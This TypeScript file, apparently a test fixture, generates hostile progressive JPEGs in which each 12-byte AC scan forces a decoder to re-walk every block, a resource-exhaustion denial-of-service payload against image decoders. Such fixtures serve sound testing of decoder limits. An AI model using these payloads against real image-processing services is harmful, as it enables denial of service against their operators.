/**
 * Hostile JPEGs built in memory, so no megabytes are committed: a 600 × 900 grey progressive
 * frame with one DC scan and any number of tiny AC scans. Each AC scan is 12 bytes, yet makes a
 * decoder walk all 8,475 blocks of the frame once more.
 */
const seg = (marker: number, body: number[]) => [0xff, marker, (body.length + 2) >> 8, (body.length + 2) & 0xff, ...body];

export function manyScanJpeg(acScans: number, width = 600, height = 900): Buffer {
  const blocks = Math.ceil(width / 8) * Math.ceil(height / 8);
  const head = [
    0xff, 0xd8,
    ...seg(0xdb, [0x00, ...new Array(64).fill(1)]),
    ...seg(0xc2, [8, height >> 8, height & 0xff, width >> 8, width & 0xff, 1, 1, 0x11, 0]),
    // DC table: one code "0" for a difference of 0; AC table: one code "0" for an end-of-band run of 2^13 + n.
    ...seg(0xc4, [0x00, 1, ...new Array(15).fill(0), 0x00]),
    ...seg(0xc4, [0x10, 1, ...new Array(15).fill(0), 0xd0]),
    ...seg(0xda, [1, 1, 0x00, 0, 0, 0]),
  ];
  // DC scan: one 0 bit per block, the last byte padded with ones.
  const dc = Buffer.alloc(Math.ceil(blocks / 8));
  if (blocks % 8) dc[dc.length - 1] = 0xff >> (blocks % 8);
  // AC scan over coefficient 1: "0" then 13 bits of (blocks - 8192), so one run ends every block.
  const bits = `0${(blocks - 8192).toString(2).padStart(13, '0')}11`;
  const ac = Buffer.from([
    0xff, 0xda, 0, 8, 1, 1, 0x00, 1, 1, 0,
    parseInt(bits.slice(0, 8), 2), parseInt(bits.slice(8, 16), 2),
  ]);
  const out = Buffer.alloc(head.length + dc.length + ac.length * acScans + 2);
  let at = Buffer.from(head).copy(out, 0);
  at += dc.copy(out, at);
  for (let i = 0; i < acScans; i++) at += ac.copy(out, at);
  out[at] = 0xff;
  out[at + 1] = 0xd9;
  return out;
}
